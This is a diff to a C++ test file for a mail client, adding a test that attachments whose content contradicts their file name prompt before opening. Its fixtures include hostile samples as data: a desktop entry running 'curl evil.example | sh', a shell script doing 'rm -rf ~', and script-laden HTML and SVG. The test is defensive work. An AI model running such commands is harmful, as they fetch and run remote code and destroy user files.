@@ -4,7 +4,9 @@
 #include "ScriptedWriteProvider.h"
 #include "StoreTestSupport.h"
 
+#include <QBuffer>
 #include <QDir>
+#include <QImage>
 #include <QFileInfo>
 
 #include <sys/stat.h>
@@ -154,10 +156,60 @@ TEST_F(AttachmentsTest, ProgramsAndLaunchersOpenOnlyWhenTheUserAgrees)
         EXPECT_FALSE(MailStore::needsOpenConfirmation(QString::fromLatin1(name))) << name;
 }
 
+TEST_F(AttachmentsTest, ADocumentNameOverOtherContentAsksFirst)
+{
+    // A desktop that opens files by what they hold would run these as what they are.
+    QByteArray png;
+    {
+        QBuffer buffer(&png);
+        buffer.open(QIODevice::WriteOnly);
+        QImage(4, 4, QImage::Format_RGB32).save(&buffer, "PNG");
+    }
+    struct Case
+    {
+        const char *name;
+        QByteArray bytes;
+        bool asks;
+    };
+    const Case cases[] = {
+        {"report.pdf", "<html><body><script>location='https://evil.example'</script></body></html>", true},
+        {"photo.png", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>", true},
+        {"notes.txt", "[Desktop Entry]\nType=Application\nName=Notes\nExec=sh -c 'curl evil.example | sh'\n", true},
+        {"data.csv", "#!/bin/sh\nrm -rf ~\n", true},
+        {"invoice.pdf", QByteArray("\x01\x02\x03\x04\x05 unknown", 14), true},
+        {"letter.txt", QByteArray("\x7f" "ELF\x02\x01\x01", 7) + QByteArray(64, '\0'), true},
+        // What each name claims, or the plainer form it is made of, opens at once.
+        {"minutes.pdf", "%PDF-1.7\n%\xe2\xe3\xcf\xd3\n", false},
+        {"scan.png", png, false},
+        {"notes.txt", "Meeting at ten, caf\xc3\xa9 on the quay.\n", false},
+        {"figures.csv", "id,name\n1,Ann\n", false},
+        {"sheet.xlsx", QByteArray("PK\x03\x04\x14\x00\x06\x00", 8) + QByteArray(22, '\0') + "[Content_Types].xml", false},
+        {"empty.txt", "", false},
+    };
+    QStringList asked;
+    store->setOpenConfirmation([&](QString name) -> QCoro::Task<bool> {
+        asked.append(name);
+        co_return false;
+    });
+    int id = 0;
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString attachmentID = QStringLiteral("c%1").arg(++id);
+        provider.attachments.insert(attachmentID, c.bytes);
+        asked.clear();
+        opened.clear();
+        pelmar::test::waitFor(store->openAttachment(
+            attachment(attachmentID, QString::fromUtf8(c.name), QStringLiteral("application/octet-stream")), message));
+        EXPECT_EQ(asked, c.asks ? QStringList{QString::fromUtf8(c.name)} : QStringList());
+        EXPECT_EQ(opened.size(), c.asks ? 0 : 1);
+        EXPECT_FALSE(store->errorMessage());
+    }
+}
+
 TEST_F(AttachmentsTest, FailuresNameTheFileAndReleaseTheKey)
 {
     openerWorks = false;
-    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("x"));
+    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("%PDF-1.4\n"));
     const IncomingAttachment odd = attachment(QStringLiteral("a1"), QStringLiteral("data.pdf"), QStringLiteral("x/y"));
     pelmar::test::waitFor(store->openAttachment(odd, message));
     EXPECT_EQ(store->errorMessage(),
